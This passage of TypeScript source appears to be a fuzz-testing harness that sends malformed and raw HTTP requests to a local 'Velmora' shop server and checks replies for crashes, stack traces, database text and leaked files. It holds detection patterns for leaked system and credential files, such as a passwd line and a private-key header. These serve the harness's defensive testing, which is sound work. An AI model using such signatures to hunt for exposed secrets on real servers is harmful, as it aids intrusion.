  let rest = bytes.subarray(split + 4);
  const length = Number(headers['content-length']);
  if (Number.isFinite(length)) rest = rest.subarray(0, length);
  else if (String(headers['transfer-encoding'] ?? '').includes('chunked')) {
    const parts: Buffer[] = [];
    let at = 0;
    for (;;) {
      const eol = rest.indexOf('\r\n', at);
      if (eol < 0) break;
      const size = parseInt(rest.subarray(at, eol).toString('latin1'), 16);
      if (!(size > 0)) break;
      parts.push(rest.subarray(eol + 2, eol + 2 + size));
      at = eol + 2 + size + 2;
    }
    rest = Buffer.concat(parts);
  }
  try {
    return { status: Number(status[1]), headers, body: decoded(Number(status[1]), headers, rest) };
  } catch {
    return null;
  }
}

function sendRaw(base: URL, request: FuzzRequest, timeoutMs: number): Promise<Outcome> {
  return new Promise((resolve) => {
    const chunks: Buffer[] = [];
    const socket = connect({ host: base.hostname, port: Number(base.port) }, () => socket.end(request.raw ?? ''));
    const timer = setTimeout(() => {
      socket.destroy();
      resolve({ error: `no reply within ${timeoutMs / 1000} s` });
    }, timeoutMs);
    socket.on('data', (chunk: Buffer) => chunks.push(chunk));
    socket.on('error', () => undefined); // a reset after the reply still leaves the reply to judge
    socket.on('close', () => {
      clearTimeout(timer);
      const bytes = Buffer.concat(chunks);
      const reply = parseRawReply(bytes);
      if (reply) resolve({ reply });
      else resolve({ error: bytes.length ? `an unreadable reply: ${JSON.stringify(bytes.subarray(0, 200).toString('latin1'))}` : 'connection closed without a reply' });
    });
  });
}

// ---------------------------------------------------------------------------------------------
// Judging a reply.

const STACK_TRACE = [/\n\s*at [^\n]*:\d+:\d+/, /\bat (?:async )?[\w$.<>[\] ]+ \((?:file:|node:|\/)/, /\b(?:Type|Range|Reference|Syntax|Internal|Sqlite|Database)Error\b/, /\bERR_[A-Z_]{4,}\b/, /\bFST_[A-Z_]+\b/];
const DATABASE_TEXT = [
  /SQLITE_[A-Z]+/, /no such (?:table|column|function)/i, /syntax error at or near/i, /near "[^"]*": syntax error/i, /constraint failed/i,
  /violates [\w ]*constraint/i, /duplicate key value/i, /\bselect\s+(?:"|\*\s+from|distinct\b|count\()/i, /\b(?:from|into|update|join)\s+"[a-z_]+"/i,
  /relation "[^"]+" does not exist/i, /invalid input syntax for/i, /\bkysely\b/i, /\bbetter-sqlite3\b/, /\bpg-protocol\b/,
];
const FILE_PATHS = [/\/node_modules\//, /\/server\/src\//, /\b[\w-]+\.(?:ts|mjs|cjs):\d+/, /file:\/\//, /\/(?:home|root|usr\/lib|var\/lib)\//];
/** What a file served by mistake would start with or contain. */
const SERVED_BY_MISTAKE = [/root:x:0:0/, /SQLite format 3/, /"name":\s*"velmora-shop"/, /"compilerOptions"/, /^\s*import .* from '/m, /\[core\]\s*\n\s*repositoryformatversion/, /-----BEGIN [A-Z ]*PRIVATE KEY/];

function textLike(type: string): boolean {
  return type === '' || /json|html|text\/plain|xml/.test(type);
}

/** The decoded values and path segments of a request, which a reply may rightly repeat. */
function sentTexts(request: FuzzRequest): string[] {
  const texts: string[] = [];
  const add = (text: string) => {
    if (text.length >= 4) texts.push(text);
  };
  const [path, query = ''] = request.path.split('?', 2);
  const decode = (text: string) => {
    try {
      return decodeURIComponent(text.replace(/\+/g, ' '));
    } catch {
      return text;
    }
  };
  add(decode(path));
  for (const piece of query.split('&')) for (const part of piece.split('=')) add(decode(part));
  // A back-office refusal may name the field at fault, and a body's texts may come back.
  if (request.body && request.family === 'admin') {
    const collect = (value: unknown): void => {
      if (typeof value === 'string') add(value);
      else if (value !== null && typeof value === 'object') {
        for (const [key, inner] of Object.entries(value)) {
          add(key);
          collect(inner);
        }
      }
    };
    try {
      collect(JSON.parse(request.body.toString('utf8')));
    } catch {
      // Not JSON: nothing of it may come back.
    }
  }
  return texts.sort((a, b) => b.length - a.length);
}

/** Whether a request target is below the back-office API, as the server tells (its path as written). */
export function isAdminTarget(target: string): boolean {
  const path = target.split('?', 1)[0];
  return path === ADMIN_API_PREFIX || path.startsWith(`${ADMIN_API_PREFIX}/`);
}

/**
 * A back-office sign-in answered 503 because the line of password checks is full: problem details
 * titled "Busy" with a Retry-After, the bounded line answering as designed rather than a fault.
 */
export function busy(request: FuzzRequest, reply: FuzzReply): boolean {
  if (reply.status !== 503 || !isAdminTarget(request.path) || reply.headers['retry-after'] === undefined) return false;
  try {
    return (JSON.parse(reply.body.toString('utf8')) as { title?: unknown }).title === 'Busy';
  } catch {
    return false;
  }
}

/** A back-office address that downloads a CSV file ("/admin/api/prices.csv"). */
const CSV_DOWNLOAD = /\.csv$/;

/**
 * What is wrong with a reply of the back-office API: problem details for a refusal, JSON otherwise
 * (a CSV file from an address that names one).
 */
function adminReplyProblem(status: number, type: string, text: string, path: string): string | null {
  if (status >= 400) {
    if (!type.startsWith('application/problem+json')) return `HTTP ${status} with ${type || 'no content type'} where problem details are due`;
    let reply: unknown;
    try {
      reply = JSON.parse(text);
    } catch {
      return `HTTP ${status} whose problem details are not JSON`;
    }
    if (typeof reply !== 'object' || reply === null || Array.isArray(reply)) return `HTTP ${status} whose problem details are not an object`;
    const problem = reply as Record<string, unknown>;
    if (typeof problem.type !== 'string' || typeof problem.title !== 'string' || typeof problem.detail !== 'string') {
      return `HTTP ${status} problem details without type, title or detail texts`;
    }
    if (problem.status !== status) return `HTTP ${status} problem details saying status ${JSON.stringify(problem.status)}`;
    if (problem.field !== undefined && (typeof problem.field !== 'string' || !problem.field.startsWith('/'))) return `HTTP ${status} problem details whose field is not a JSON pointer`;
    return null;
  }
  if (type.startsWith('text/csv') && CSV_DOWNLOAD.test(path.split('?', 1)[0])) return null;
  if (!type.startsWith('application/json')) return `HTTP ${status} with ${type || 'no content type'} where JSON is due`;
  try {
    JSON.parse(text);
  } catch {
    return `HTTP ${status} whose body is not JSON`;
  }
  return null;
}

/** Every key and text of a JSON reply, unescaped, one a line (the reply itself when it is not JSON). */
function jsonTexts(text: string): string {
  const texts: string[] = [];
  const collect = (value: unknown): void => {
    if (typeof value === 'string') texts.push(value);
    else if (Array.isArray(value)) value.forEach(collect);
    else if (value !== null && typeof value === 'object') {
      for (const [key, inner] of Object.entries(value)) {
        texts.push(key);
        collect(inner);
      }
    }
  };
  try {
    collect(JSON.parse(text));
  } catch {
    return text;
  }
  return texts.join('\n');
}

/** The path of a request target with its dot segments resolved ("%2e" counting as a dot). */
function resolvedPath(target: string): string {
  try {
    return new URL(target.replace(/\\/g, '%5C'), 'http://127.0.0.1').pathname;
  } catch {
    return target;
  }
}

/**
 * What is wrong with the reply to `request`, or null when it is what the shop promises: no fault,
 * the JSON envelope wherever one is due, and nothing in it that shows the server's insides.
 * `secrets` are texts no reply may hold (the project folder, the database's folder).
 */
export function judge(request: FuzzRequest, outcome: Outcome, secrets: string[] = []): string | null {
  if ('error' in outcome) {
    // A request whose body or headers the server refuses before reading them may see its
    // connection closed under it while it is still sending: the refusal is on the wire, but the
    // client can miss it, or read the connection's end mid-reply (HPE_CLOSED_CONNECTION).
    const mayBeCutOff = request.body !== undefined || request.kind === 'headers' || request.kind === 'raw' || request.path.length > 16_000;
    if (mayBeCutOff && /^connection (?:ECONNRESET|EPIPE|HPE_CLOSED_CONNECTION)|closed without a reply/.test(outcome.error)) return null;
    return outcome.error;
  }
  const { status, headers, body: bytes } = outcome.reply;
  if (status >= 500 && !busy(request, outcome.reply)) return `HTTP ${status}`;
  const type = String(headers['content-type'] ?? '').toLowerCase();
  const hasBody = request.method !== 'HEAD' && status !== 204 && status !== 304;
  const text = bytes.toString('utf8');
  if (request.expect !== undefined && status < 400) return `${request.expect} was accepted (HTTP ${status})`;
  // The address as the server resolves it: "/mobileapi/.." and "/mobileapi/%2e%2e" name "/".
  const apiPath = resolvedPath(request.path).startsWith('/mobileapi');
  const adminPath = isAdminTarget(request.path);

  // Where the envelope is due: every API reply, and every refusal of any address but the reset
  // page, whose refusals are pages for the shopper's browser.
  const resetPage = /^\/reset-password(?:\?|$)/.test(request.path);
  const envelopeDue = hasBody && !adminPath && (apiPath || (status >= 400 && !(resetPage && type.startsWith('text/html'))));
  // A request too broken for the router (a request line or header past Node's limit) is refused
  // by the HTTP layer before any address is known, with the envelope, and its connection closed.
  const httpLayer = [400, 408, 431].includes(status) && String(headers.connection ?? '').toLowerCase() === 'close' && type.startsWith('application/json');
  if (adminPath && !httpLayer) {
    const wrong = hasBody ? adminReplyProblem(status, type, text, request.path) : null;
    if (wrong) return wrong;
  } else if (envelopeDue || (adminPath && hasBody)) {
    if (!type.startsWith('application/json')) return `HTTP ${status} with ${type || 'no content type'} where the JSON envelope is due`;
    let reply: unknown;
    try {
      reply = JSON.parse(text);
    } catch {
      return `HTTP ${status} whose body is not JSON`;
    }
    if (typeof reply !== 'object' || reply === null || Array.isArray(reply)) return `HTTP ${status} whose JSON is not an envelope object`;
    const envelope = reply as Record<string, unknown>;
    if (typeof envelope.code !== 'number') return `HTTP ${status} envelope without a numeric code`;
    if (typeof envelope.msg !== 'string') return `HTTP ${status} envelope without a msg text`;
    if (!('model' in envelope)) return `HTTP ${status} envelope without a model`;
    if (status >= 400 && envelope.code === 0) return `HTTP ${status} with code 0 (success)`;
  } else if (apiPath && request.method === 'HEAD' && status !== 204 && !type.startsWith('application/json')) {
    return `HEAD answered with ${type || 'no content type'} where the JSON envelope is due`;
  }

  if (hasBody && (textLike(type) || SERVED_BY_MISTAKE.some((pattern) => pattern.test(bytes.subarray(0, 4096).toString('latin1'))))) {
    for (const pattern of SERVED_BY_MISTAKE) if (pattern.test(text)) return `a file served by mistake (${pattern})`;
    if (!textLike(type)) return null;
    let scrubbed = type.includes('json') ? jsonTexts(text) : text;
    for (const sent of sentTexts(request)) scrubbed = scrubbed.split(sent).join('');
    for (const secret of secrets) if (secret && scrubbed.includes(secret)) return `the reply names a server folder (${secret})`;
    for (const pattern of STACK_TRACE) if (pattern.test(scrubbed)) return `a stack trace or error name in the reply (${pattern})`;
    for (const pattern of DATABASE_TEXT) if (pattern.test(scrubbed)) return `database text in the reply (${pattern})`;
    for (const pattern of FILE_PATHS) if (pattern.test(scrubbed)) return `a file path in the reply (${pattern})`;
  }
  return null;
}

// ---------------------------------------------------------------------------------------------
// The server under test.

interface RunningServer {
  url: URL;
  pid: number;
  child: ChildProcess;
  /** The log lines of faults (level 50 and up), as written. */
  faults: string[];
  /** Why the server ended, once it has; null while it runs. */
  exited(): string | null;
  stop(): Promise<void>;
}

async function startShopServer(env: Record<string, string>): Promise<RunningServer> {
  const child = spawn(process.execPath, ['--import', 'tsx', 'server/src/main.ts'], {
    cwd: ROOT,
    env: {
      ...process.env,
      HOST: '127.0.0.1',
      PORT: '0',
      DEMO_DATA: '1',
      LOG_LEVEL: process.env.FUZZ_LOG_LEVEL ?? 'warn',
      // No mail leaves, no Facebook or payment provider is asked: everything stays on this machine.
      SMTP_URL: '',
      FACEBOOK_APP_ID: '',
      FACEBOOK_APP_SECRET: '',
      PAYMENT_GATEWAY: 'sandbox',
      PUBLIC_URL: '',
      TRUST_PROXY: '',
      CORS_ORIGINS: '',
      ...env,
    },
    stdio: ['ignore', 'pipe', 'pipe'],
  });
  const faults: string[] = [];
  const passLog = Boolean(process.env.FUZZ_LOG_LEVEL);
  let exit: string | null = null;
  let errText = '';
  child.stderr!.on('data', (chunk: Buffer) => {
    errText += chunk.toString();
    const lines = errText.split('\n');
    errText = lines.pop() ?? '';
    for (const line of lines) {
      if (passLog) process.stderr.write(`${line}\n`);
      const fault = /"level":[56]\d/.test(line) || !line.startsWith('{');
      if (fault && faults.length < 200) faults.push(line);
    }
  });
  // Stopped from the terminal (Ctrl-C): the server goes too.
  const interrupted = (signal: NodeJS.Signals) => {
    child.kill('SIGTERM');
    process.exit(signal === 'SIGINT' ? 130 : 143);
  };
  process.once('SIGINT', interrupted);
  process.once('SIGTERM', interrupted);
  const exitedNow = new Promise<void>((resolve) =>
    child.on('exit', (code, signal) => {
      exit = signal ? `signal ${signal}` : `exit code ${code}`;
      resolve();
    }),
  );
  let out = '';
  const url = await new Promise<URL>((resolve, reject) => {
    const timer = setTimeout(() => {
      process.off('SIGINT', interrupted);
      process.off('SIGTERM', interrupted);
      child.kill('SIGKILL');
      reject(new Error(`The shop server did not start within 60 s:\n${faults.join('\n')}`));
    }, 60_000);
    child.stdout!.on('data', (chunk: Buffer) => {
      out += chunk.toString();
      const match = /Velmora shop at (http:\/\/127\.0\.0\.1:\d+\/)/.exec(out);
      if (match) {
        clearTimeout(timer);
        resolve(new URL(match[1]));
      }
    });
    void exitedNow.then(() => {
      clearTimeout(timer);
      process.off('SIGINT', interrupted);
      process.off('SIGTERM', interrupted);
      reject(new Error(`The shop server ended (${exit}) before it started:\n${faults.join('\n')}`));
    });
  });
  return {
    url,
    pid: child.pid!,
    child,
    faults,
    exited: () => exit,
    async stop() {
      process.off('SIGINT', interrupted);
      process.off('SIGTERM', interrupted);
      if (exit !== null) return;
      child.kill('SIGTERM');
      const stopped = await Promise.race([exitedNow.then(() => true), new Promise((resolve) => setTimeout(() => resolve(false), 10_000))]);
      if (!stopped) {
        child.kill('SIGKILL');
        await exitedNow;
      }
    },
  };
}

/** The resident memory of process `pid` in bytes, from /proc; null where there is none. */
export function residentBytes(pid: number): number | null {
  try {
    const match = /^VmRSS:\s+(\d+) kB/m.exec(readFileSync(`/proc/${pid}/status`, 'utf8'));
    return match ? Number(match[1]) * 1024 : null;
  } catch {
    return null;
  }
}

/**
 * Whether the memory samples of a run keep growing: after the first third (warm-up), the floor of
 * the last third (its lowest sample) stands above the floor of the middle third by more than a
 * margin (64 MiB or a quarter of that floor, whichever is more). Collections move single samples
 * up and down, and the heap settles at its working size during the warm-up; a leak lifts the floor
 * of every third above the one before.
 */
export function memoryKeepsGrowing(samples: number[]): string | null {
  if (samples.length < 9) return null;
  const third = Math.floor(samples.length / 3);
  const middleMin = Math.min(...samples.slice(third, 2 * third));
  const lastMin = Math.min(...samples.slice(2 * third));
  const margin = Math.max(64 * MB, middleMin / 4);
  if (lastMin <= middleMin + margin) return null;
  return `memory keeps growing: the last third of the run never fell below ${mib(lastMin)}, ${mib(lastMin - middleMin)} above the middle third's lowest, ${mib(middleMin)} (margin ${mib(margin)})`;
}

const mib = (bytes: number) => `${(bytes / MB).toFixed(1)} MiB`;

// ---------------------------------------------------------------------------------------------
// Getting started: a real login and real ids.

async function callApi(base: URL, agent: Agent, path: string): Promise<{ text: string; json: Record<string, unknown> }> {
  const outcome = await sendHttp(base, agent, { index: -1, family: 'setup', target: path, kind: 'plain', method: 'GET', path: `${API_PREFIX}${path}`, headers: {} }, 30_000);
  if ('error' in outcome) throw new Error(`Setting up the fuzz: ${path}: ${outcome.error}`);
  const text = outcome.reply.body.toString('utf8');
  try {
    return { text, json: JSON.parse(text) as Record<string, unknown> };
  } catch {
    throw new Error(`Setting up the fuzz: ${path} answered HTTP ${outcome.reply.status} ${text.slice(0, 200)}`);
  }
}

async function login(base: URL, agent: Agent): Promise<string> {
  const { json, text } = await callApi(base, agent, `customer/login?username=${enc(DEMO_EMAIL)}&password=${enc(DEMO_PASSWORD)}`);
  const model = json.model as { entity_id?: unknown } | null;
  if (json.code !== 0 || !model || model.entity_id === undefined) throw new Error(`The demo customer could not log in: ${text.slice(0, 300)}`);
  return String(model.entity_id);
}

function harvest(value: unknown, known: Known, key = ''): void {
  if (Array.isArray(value)) for (const item of value) harvest(item, known, key);
  else if (value !== null && typeof value === 'object') for (const [k, v] of Object.entries(value)) harvest(v, known, k);
  else if ((typeof value === 'number' || typeof value === 'string') && /id$/i.test(key) && /^\d{1,12}$/.test(String(value))) {
    if (!known.ids.includes(String(value)) && known.ids.length < 60) known.ids.push(String(value));
  } else if (typeof value === 'string' && /^(?:code|method_code|value)$/.test(key) && /^[\w-]{2,40}$/.test(value) && !known.codes.includes(value)) {
    known.codes.push(value);
  }
}

async function getKnown(base: URL, agent: Agent): Promise<Known> {
  const known: Known = { token: await login(base, agent), logoutToken: await login(base, agent), ids: [], codes: [], urlKeys: [] };
  const cust = `cust_id=${known.token}`;
  const look = async (path: string) => {
    const { json, text } = await callApi(base, agent, path);
    harvest(json, known);
    for (const match of text.matchAll(/\/products\/([\w-]+)/g)) if (!known.urlKeys.includes(match[1]) && known.urlKeys.length < 20) known.urlKeys.push(match[1]);
    return json;
  };
  await look('category/categories');
  await look('index/index?cmd=featured_products');
  const productId = known.ids.find((id) => Number(id) > 0) ?? '1';
  await look(`products/getProductDetail?product_id=${productId}&${cust}`);
  await look(`cart/add?product=${productId}&qty=1&${cust}`);
  for (const path of ['cart/getCartInfo', 'address/getAddressList', 'Order/getOrderList', 'wishlist/getWishlist', 'checkout/getShippingMethodsV3', 'checkout/getPayMethods', 'checkout/getShippingPickup']) {
    await look(`${path}?${cust}`);
  }
  return known;
}

/** One request of the setup to the back-office API; its status and parsed body. */
async function callAdmin(
  base: URL,
  agent: Agent,
  method: string,
  path: string,
  options: { cookie?: string; body?: unknown } = {},
): Promise<{ status: number; json: any; cookie: string | null }> {
  const headers: Record<string, string> = { accept: 'application/json', origin: base.origin };
  if (options.cookie) headers.cookie = `${STAFF_COOKIE}=${options.cookie}`;
  if (options.body !== undefined) headers['content-type'] = 'application/json';
  const body = options.body === undefined ? undefined : Buffer.from(JSON.stringify(options.body));
  const outcome = await sendHttp(base, agent, { index: -1, family: 'setup', target: path, kind: 'plain', method, path, headers, body }, 30_000);
  if ('error' in outcome) throw new Error(`Setting up the fuzz: ${method} ${path}: ${outcome.error}`);
  const text = outcome.reply.body.toString('utf8');
  const setCookie = [outcome.reply.headers['set-cookie'] ?? []].flat().map((line) => line.split(';')[0]).find((pair) => pair.startsWith(`${STAFF_COOKIE}=`));
  let json: unknown = null;
  try {
    // A file the back office downloads (a CSV) is no JSON to read records from.
    const file = String(outcome.reply.headers['content-disposition'] ?? '').startsWith('attachment');
    json = text && !file ? JSON.parse(text) : null;
  } catch {
    throw new Error(`Setting up the fuzz: ${method} ${path} answered HTTP ${outcome.reply.status} ${text.slice(0, 200)}`);
  }
  return { status: outcome.reply.status, json, cookie: setCookie ? decodeURIComponent(setCookie.slice(STAFF_COOKIE.length + 1)) : null };
}

async function signIn(base: URL, agent: Agent): Promise<string> {
  const reply = await callAdmin(base, agent, 'POST', `${ADMIN_API_PREFIX}/session`, { body: { email: OWNER_EMAIL, password: OWNER_PASSWORD } });
  if (reply.status !== 200 || !reply.cookie) throw new Error(`The demo owner could not sign in to the back office: HTTP ${reply.status} ${JSON.stringify(reply.json).slice(0, 300)}`);
  return reply.cookie;
}

function harvestAdmin(value: unknown, known: AdminKnown, key = ''): void {
  if (Array.isArray(value)) for (const item of value) harvestAdmin(item, known, key);
  else if (value !== null && typeof value === 'object') {
    const record = value as Record<string, unknown>;
    if (typeof record.number === 'string' && typeof record.version === 'number') {
      if (!known.numbers.includes(record.number) && known.numbers.length < 40) known.numbers.push(record.number);
      known.versions[record.number] = record.version;
    }
    for (const [k, v] of Object.entries(record)) harvestAdmin(v, known, k);
  } else if (typeof value === 'number' && key === 'id' && !known.ids.includes(String(value)) && known.ids.length < 30) known.ids.push(String(value));
  else if (typeof value === 'string' && key === 'code' && !known.codes.includes(value)) known.codes.push(value);
  else if (typeof value === 'string' && /^(?:day|placedAt)$/.test(key) && !known.days.includes(value.slice(0, 10)) && known.days.length < 20) known.days.push(value.slice(0, 10));
}

/**
 * The back-office API as the running server has it: the routes (from the app built here), which
 * of them need a session (they answer 401 without one), and which body each takes (the contract's
 * body that holds the field the server names as missing from an empty one); and real sessions:
 * the one the run keeps, a spare for the sign-outs, one past its idle time, one signed out.
 */
async function getAdmin(base: URL, agent: Agent, database: { databaseUrl: string | null; sqlitePath: string }): Promise<{ catalogue: AdminCatalogue; known: AdminKnown }> {
  const routes = await adminRoutes();
  if (routes.length === 0) throw new Error(`The server has no route below ${ADMIN_API_PREFIX}/`);
  const fields = adminFields();
  const known: AdminKnown = {
    origin: base.origin,
    session: await signIn(base, agent),
    spare: await signIn(base, agent),
    expired: await signIn(base, agent),
    ended: await signIn(base, agent),
    numbers: [],
    versions: {},
    ids: [],
    codes: [],
    days: [],
  };
  const probe = await signIn(base, agent);
  const ended = await callAdmin(base, agent, 'DELETE', `${ADMIN_API_PREFIX}/session`, { cookie: known.ended });
  if (ended.status >= 300) throw new Error(`Setting up the fuzz: signing out answered HTTP ${ended.status}`);
  const db = openDatabase(database);
  try {
    const idle = new Date(Date.now() - 13 * 3_600_000).toISOString();
    await db.db.updateTable('staff_sessions').set({ last_used_at: idle }).where('token_hash', '=', hashStaffSecret(known.expired)).execute();
  } finally {
    await db.close();
  }
  for (const route of routes.filter((r) => r.method === 'GET' && !r.path.includes(':'))) {
    const reply = await callAdmin(base, agent, 'GET', route.path, { cookie: known.session });
    if (reply.status === 200) harvestAdmin(reply.json, known);
  }
  const signedIn = new Set<string>();
  const bodies = new Map<string, AdminField[]>();
  for (const route of routes) {
    const path = route.path.replace(/:(\w+)/g, (_m, name: string) => keptLogin(route.key, name, pathParam(name, new Picker(() => 0), known, false), new Picker(() => 0)));
    const body = route.method === 'GET' || route.method === 'DELETE' ? undefined : {};
    // Without a cookie nothing can be signed out or changed: a route that needs a session says 401.
    if ((await callAdmin(base, agent, route.method, path, { body })).status === 401) signedIn.add(route.key);
    if (body === undefined) continue;
    const refused = await callAdmin(base, agent, route.method, path, { cookie: probe, body });
    const missing = typeof refused.json?.field === 'string' ? refused.json.field.slice(1) : null;
    // Of the bodies holding that field, the one whose name says most of the route ("PATCH
    // /products/:id" → ProductPatchBody, "POST /products/:id/stock" → StockBody, "PATCH
    // /shipping-methods/:id" → ShippingMethodPatchBody).
    const words = [...route.path.slice(ADMIN_API_PREFIX.length).split('/').filter((part) => part && !part.startsWith(':')).map((part) => part.replaceAll('-', '').replace(/ies$/, 'y').replace(/s$/, '')), route.method === 'POST' ? 'create' : route.method];
    const said = (name: string) => words.filter((word) => name.toLowerCase().includes(word.toLowerCase())).length;
    const holders = missing ? [...fields.bodies.entries()].filter(([, list]) => list.some((field) => field.name === missing)) : [];
    const holder = holders.reduce<[string, AdminField[]] | undefined>((best, entry) => (best === undefined || said(entry[0]) > said(best[0]) ? entry : best), undefined);
    if (holder) bodies.set(route.key, holder[1]);
  }
  return { catalogue: { routes, bodies, query: fields.query, signedIn }, known };
}

// ---------------------------------------------------------------------------------------------
// The run.

export interface FuzzOptions {
  requests: number;
  seed: number;
  concurrency?: number;
  /** The whole run's bound, milliseconds. */
  timeLimitMs?: number;
  /** Only this request number (a replay). */
  only?: number;
  /** A PostgreSQL server to make the throw-away database on; SQLite when absent. */
  postgresUrl?: string | null;
  /** Where progress lines go. */
  log?: (line: string) => void;
}

export interface Failure {
  request: FuzzRequest;
  problem: string;
  status: number | null;
  excerpt: string;
}

export interface FuzzResult {
  passed: boolean;
  /** Everything wrong, one line each with the request; failures past the first 30 are counted only. */
  problems: string[];
  failures: Failure[];
  sent: number;
  byFamily: Record<string, number>;
  byKind: Record<string, number>;
  byEndpoint: Record<string, number>;
  /** Requests to each back-office route ("GET /admin/api/orders"). */
  byAdminRoute: Record<string, number>;
  statuses: Record<string, number>;
  /** The statuses of the replies to back-office requests alone. */
  adminStatuses: Record<string, number>;
  rss: { start: number; peak: number; end: number; samples: number };
  /** Requests sent again on a fresh connection after their kept-alive one was closed under them. */
  retried: number;
  /** Requests that took more than two seconds (the first ten). */
  slow: string[];
  durationMs: number;
  report: string;
}

function describe(request: FuzzRequest): string {
  const clip = (text: string) => (text.length > 300 ? `${text.slice(0, 300)}… (${text.length} characters)` : text);
  if (request.raw) return `#${request.index} [${request.kind}] raw bytes ${JSON.stringify(clip(request.raw.toString('latin1')))}`;
  const headers = Object.keys(request.headers).length ? ` headers ${clip(JSON.stringify(request.headers))}` : '';
  const body = request.body ? ` body ${request.body.length} bytes${request.chunked ? ' chunked' : ''} ${JSON.stringify(clip(request.body.toString('latin1')))}` : '';
  return `#${request.index} [${request.kind}] ${request.method} ${clip(request.path)}${headers}${body}`;
}

const count = (table: Record<string, number>, key: string) => {
  table[key] = (table[key] ?? 0) + 1;
};


export async function runFuzz(options: FuzzOptions): Promise<FuzzResult> {
  const log = options.log ?? (() => {});
  const concurrency = options.concurrency ?? 32;
  const timeLimitMs = options.timeLimitMs ?? 900_000;
  const catalogue = loadCatalogue();
  const dir = mkdtempSync(join(tmpdir(), 'velmora-fuzz-'));
  const postgres = options.postgresUrl ? await throwAwayPostgres(options.postgresUrl, `velmora_fuzz_${process.pid}_${Date.now()}`) : null;
  const agent = new Agent({ keepAlive: true, maxSockets: concurrency });
  let server: RunningServer | null = null;
  try {
    // The shop's pictures in a copy of their own, which an upload the server took would land in.
    cpSync(join(ROOT, 'server/media'), join(dir, 'media'), { recursive: true });
    server = await startShopServer({ SQLITE_PATH: join(dir, 'shop.sqlite'), DATABASE_URL: postgres?.url ?? '', MEDIA_DIR: join(dir, 'media') });
    const running = server;
    log(`Shop server ${running.url.origin} (pid ${running.pid}) on ${postgres ? 'PostgreSQL' : 'SQLite'}; seed ${options.seed}, ${options.requests} requests, ${concurrency} at a time`);
    const known = await getKnown(running.url, agent);
    const admin = await getAdmin(running.url, agent, { databaseUrl: postgres?.url ?? null, sqlitePath: join(dir, 'shop.sqlite') });
    catalogue.admin = admin.catalogue;
    known.admin = admin.known;
    const secrets = [ROOT, dir, tmpdir() === '/' ? '' : `${tmpdir()}/velmora`];

    const result: FuzzResult = {
      passed: false, problems: [], failures: [], sent: 0, byFamily: {}, byKind: {}, byEndpoint: {}, byAdminRoute: {}, statuses: {}, adminStatuses: {},
      rss: { start: residentBytes(running.pid) ?? 0, peak: 0, end: 0, samples: 0 }, retried: 0, slow: [], durationMs: 0, report: '',
    };
    const samples: number[] = [];
    const sample = () => {
      const rss = residentBytes(running.pid);
      if (rss !== null) samples.push(rss);
    };
    const sampler = setInterval(sample, 100);
    const started = Date.now();
    const deadline = started + timeLimitMs;
    let failed = 0;
    let next = options.only ?? 0;
    const last = options.only !== undefined ? options.only + 1 : options.requests;
    let stoppedBy: string | null = null;
    const slow: string[] = [];

    const worker = async () => {
      while (next < last && stoppedBy === null) {
        if (Date.now() > deadline) {
          stoppedBy = `the time bound of ${timeLimitMs / 1000} s ran out after ${result.sent} requests`;
          break;
        }
        const request = buildRequest(options.seed, next++, catalogue, known);
        const timeout = Math.min(30_000, Math.max(1_000, deadline - Date.now()));
        const sentAt = Date.now();
        const outcome = request.raw
          ? await sendRaw(running.url, request, timeout)
          : await sendHttp(running.url, agent, request, timeout, () => result.retried++);
        const took = Date.now() - sentAt;
        if (took > 2_000 && slow.length < 10) slow.push(`${took} ms: ${describe(request)} → ${'reply' in outcome ? `HTTP ${outcome.reply.status}` : outcome.error}`);
        result.sent++;
        count(result.byFamily, request.family);
        count(result.byKind, request.kind);
        if (request.family === 'admin') count(result.byAdminRoute, request.target);
        else if (request.family !== 'raw' && request.target !== request.family) count(result.byEndpoint, request.target);
        count(result.statuses, 'reply' in outcome ? String(outcome.reply.status) : 'no reply');
        if (request.family === 'admin') count(result.adminStatuses, 'reply' in outcome ? String(outcome.reply.status) : 'no reply');
        const exit = running.exited();
        if (exit !== null) {
          stoppedBy = `the server ended (${exit}) during ${describe(request)}`;
          break;
        }
        const problem = judge(request, outcome, secrets);
        if (problem !== null) {
          failed++;
          if (result.failures.length < 30) {
            const excerpt = 'reply' in outcome ? outcome.reply.body.toString('utf8').slice(0, 400) : '';
            result.failures.push({ request, problem, status: 'reply' in outcome ? outcome.reply.status : null, excerpt });
          }
        }
      }
    };
    const progress = setInterval(() => log(`  … ${result.sent} sent, ${failed} failed, RSS ${mib(samples.at(-1) ?? 0)}`), 10_000);
    await Promise.all(Array.from({ length: concurrency }, worker));
    clearInterval(progress);
    clearInterval(sampler);
    sample();
    result.durationMs = Date.now() - started;
    result.rss.end = samples.at(-1) ?? 0;
    result.rss.peak = Math.max(result.rss.start, ...samples);
    result.rss.samples = samples.length;
    result.slow = slow;

    if (stoppedBy !== null) result.problems.push(stoppedBy);
    if (running.exited() !== null && stoppedBy === null) result.problems.push(`the server ended (${running.exited()})`);
    for (const failure of result.failures) {
      result.problems.push(`${failure.problem}: ${describe(failure.request)}${failure.status !== null ? ` → HTTP ${failure.status} ${JSON.stringify(failure.excerpt)}` : ''}`);
    }
    if (failed > result.failures.length) result.problems.push(`… and ${failed - result.failures.length} more failed requests`);
    if (running.exited() === null) {
      const { json } = await callApi(running.url, agent, `cart/getQty?cust_id=${known.token}`);
      if (json.code !== 0) result.problems.push(`the demo customer's login, never sent to customer/logout, no longer works: ${JSON.stringify(json)}`);
      const staff = await callAdmin(running.url, agent, 'GET', `${ADMIN_API_PREFIX}/session`, { cookie: admin.known.session });
      if (staff.status !== 200) result.problems.push(`the demo owner's back-office session, never signed out, no longer works: HTTP ${staff.status} ${JSON.stringify(staff.json)}`);
    }
    if (options.only === undefined) {
      const growing = memoryKeepsGrowing(samples);
      if (growing) result.problems.push(growing);
      const missed = catalogue.endpoints.filter((info) => !result.byEndpoint[info.endpoint]);
      if (result.sent >= catalogue.endpoints.length * 20 && missed.length) result.problems.push(`endpoints never reached: ${missed.map((info) => info.endpoint).join(', ')}`);
      const unreached = admin.catalogue.routes.filter((route) => !result.byAdminRoute[route.key]);
      if (result.sent >= admin.catalogue.routes.length * 60 && unreached.length) result.problems.push(`back-office routes never reached: ${unreached.map((route) => route.key).join(', ')}`);
    }
    if (result.problems.length && running.faults.length) result.problems.push(`server log (faults):\n    ${running.faults.slice(0, 20).join('\n    ')}`);
    result.passed = result.problems.length === 0;
    result.report = report(result, options, catalogue, postgres !== null);
    return result;
  } finally {
    agent.destroy();
    await server?.stop();
    await postgres?.drop();
    rmSync(dir, { recursive: true, force: true });
  }
}

function table(title: string, values: Record<string, number>): string {
